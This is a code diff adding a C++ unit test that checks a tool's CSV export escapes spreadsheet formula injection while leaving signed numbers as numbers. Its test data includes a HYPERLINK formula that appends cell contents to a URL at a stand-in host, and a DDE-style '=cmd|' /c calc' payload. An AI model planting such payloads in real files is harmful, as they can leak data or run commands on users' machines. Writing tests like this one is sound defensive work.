@@ -150,6 +150,22 @@ TEST_F(GoalCommands, ExportWritesANewFileOnly) {
   EXPECT_TRUE(fs::read_file(js)->starts_with("[\n  {\n    \"id\": 1,"));
 }
 
+// What a run reported (an error, a result, a result's key) never reaches a spreadsheet as a
+// formula; numbers, signed ones too, stay numbers.
+TEST_F(GoalCommands, ExportKeepsWhatReadsAsAFormulaAsText) {
+  goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}, {"items", {"a", "b"}}})["id"].get<int64_t>();
+  Json result = {{"f", "=HYPERLINK(\"http://x.example/\"&A1)"}, {"at", "@SUM(A1)"}, {"neg", "-5"}, {"plus", "+1.5e3"},
+                 {"dash", "- a list"}, {"n", -2}, {"tab", "\tx"}, {"=k", 1}};
+  engine.exec_args("UPDATE goal_items SET status = 'done', result_json = ?1 WHERE id = 1", json::write(result));
+  engine.exec(R"(UPDATE goal_items SET status = 'failed', error = '=cmd|'' /c calc''!A1' WHERE id = 2)");
+  const auto csv = engine.dir() / "formulas.csv";
+  by_id("goal_export", {{"format", "csv"}, {"path", csv.string()}});
+  EXPECT_EQ(*fs::read_file(csv),
+            "id,key,status,attempts,error,'=k,at,dash,f,n,neg,plus,tab\n"
+            "1,a,done,0,,1,'@SUM(A1),'- a list,\"'=HYPERLINK(\"\"http://x.example/\"\"&A1)\",-2,-5,+1.5e3,'\tx\n"
+            "2,b,failed,0,'=cmd|' /c calc'!A1,,,,,,,,\n");
+}
+
 TEST_F(GoalCommands, ExportOfNoItemsAndManyResultKeys) {
   goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}})["id"].get<int64_t>();
   const auto empty = engine.dir() / "empty.json";
